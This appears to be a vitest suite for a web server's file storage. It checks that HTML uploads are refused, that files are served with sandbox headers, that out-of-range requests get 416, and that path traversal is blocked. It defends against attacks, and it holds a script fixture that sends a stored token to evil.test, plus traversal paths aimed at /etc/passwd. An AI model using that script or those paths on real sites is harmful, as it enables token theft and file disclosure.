// Stored files over a real socket, with the very addresses a browser or curl sends (no
// normalising of "..", no decoding): what comes back for pages, ranges and bad paths.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import http from 'node:http';
import { startServer } from './app';
import { signPolicy } from './modules/storage/ossPolicy';
import { policyText } from './test/forms';

interface Answer {
  status: number;
  headers: http.IncomingHttpHeaders;
  body: string;
}

let server: Awaited<ReturnType<typeof startServer>>;
let cover: string;
let coverBytes: number;

/** A GET with the path sent exactly as written. */
function get(rawPath: string, headers: Record<string, string> = {}): Promise<Answer> {
  const { hostname, port } = new URL(server.url);
  return new Promise((resolve, reject) => {
    const request = http.get({ hostname, port, path: rawPath, headers }, (response) => {
      const chunks: Buffer[] = [];
      response.on('data', (chunk: Buffer) => chunks.push(chunk));
      response.on('end', () => resolve({ status: response.statusCode!, headers: response.headers, body: Buffer.concat(chunks).toString('utf8') }));
    });
    request.on('error', reject);
  });
}

const videoBytes = Buffer.alloc(4000, 7);
const page = '<!doctype html><script>fetch("//evil.test/?t=" + localStorage.getItem("token"))</script>';

/** The client's upload form, as a browser sends it. */
function form(key: string, content: Buffer | string, type: string): FormData {
  const { config } = server.service;
  const policy = policyText(new Date(Date.now() + 3600_000));
  const data = new FormData();
  data.append('key', key);
  data.append('policy', policy);
  data.append('OSSAccessKeyId', config.ossAccessKeyId);
  data.append('signature', signPolicy(policy, config.ossAccessKeySecret));
  data.append('success_action_status', '200');
  data.append('file', new Blob([typeof content === 'string' ? content : new Uint8Array(content)], { type }), key.split('/').pop());
  return data;
}

beforeAll(async () => {
  server = await startServer({ dataFile: ':memory:', quiet: true, reviewSeconds: -1, port: 0 });
  cover = server.service.db.prepare("SELECT cover_image FROM works WHERE cover_image LIKE '/files/%.svg' ORDER BY id LIMIT 1").pluck().get() as string;
  coverBytes = Number((await get(cover)).headers['content-length']);
  const stored = await fetch(server.url + '/oss', { method: 'POST', body: form('uploads/20260105/170000000000012345.mp4', videoBytes, 'video/mp4') });
  expect(stored.status).toBe(200);
});
afterAll(() => server.close());

const guarded = { 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' };

describe('a page posted to the bucket', () => {
  it.each([
    ['uploads/20260105/page.html', 'text/html'],
    ['page.html', 'text/html'],
    ['uploads/20260105/page.mp4', 'text/html'],
  ])('is refused under the key %s (%s), and nothing is served in its place', async (key, type) => {
    const reply = await fetch(server.url + '/oss', { method: 'POST', body: form(key, page, type) });
    expect(reply.status).toBeGreaterThanOrEqual(400);
    expect(await reply.text()).toMatch(/^<\?xml[\s\S]*<Error><Code>(AccessDenied|InvalidArgument)<\/Code>/);
    for (const address of ['/oss/' + key, '/files/oss/' + key]) {
      const served = await get(address);
      expect(served.status).toBe(404);
      expect(served.headers).toMatchObject(guarded);
      expect(served.headers['content-type']).toBe('text/plain; charset=utf-8');
    }
  });
});

describe('stored files', () => {
  it('send a video and a picture as themselves, sandboxed', async () => {
    const video = await get('/oss/uploads/20260105/170000000000012345.mp4');
    expect(video).toMatchObject({ status: 200, headers: { ...guarded, 'content-type': 'video/mp4' } });
    expect(video.headers['content-disposition']).toBeUndefined();
    for (const accept of ['br', '']) {
      const picture = await get(cover, accept ? { 'accept-encoding': accept } : {});
      expect(picture).toMatchObject({ status: 200, headers: { ...guarded, 'content-type': expect.stringMatching(/^image\/svg\+xml/) } });
    }
  });

  it.each([
    ['the bucket', () => '/oss/uploads/20260105/170000000000012345.mp4', () => videoBytes.length],
    ['the files folder', () => cover, () => coverBytes],
  ])('answer a range past the end of a file in %s with 416 and its length', async (_where, address, length) => {
    const answer = await get(address(), { range: 'bytes=999999-' });
    expect(answer.status).toBe(416);
    expect(answer.headers['content-range']).toBe(`bytes */${length()}`);
    expect(answer.headers).toMatchObject(guarded);
    expect(answer.body).toBe('请求的范围超出文件大小');
  });

  it.each([
    ['/files/../../etc/passwd', 403, '无权访问该文件'],
    ['/files/%2e%2e/%2e%2e/etc/passwd', 403, '无权访问该文件'],
    ['/files/..%2F..%2Fetc%2Fpasswd', 404, '文件不存在'],
    ['/oss/..%2F..%2Fetc%2Fpasswd', 404, '文件不存在'],
    ['/oss/../venmiro.sqlite', 403, '无权访问该文件'],
    ['/files/%E0%A4%A', 400, '请求无效'],
    ['/oss/%E0%A4%A', 400, '请求无效'],
    ['/files/.oss-incoming/leftover', 404, '文件不存在'],
    ['/files/uploads/missing.png', 404, '文件不存在'],
  ])('answer %s with %i and a Chinese text', async (address, status, text) => {
    const answer = await get(address);
    expect(answer).toMatchObject({ status, headers: { ...guarded, 'content-type': 'text/plain; charset=utf-8' }, body: text });
  });
});
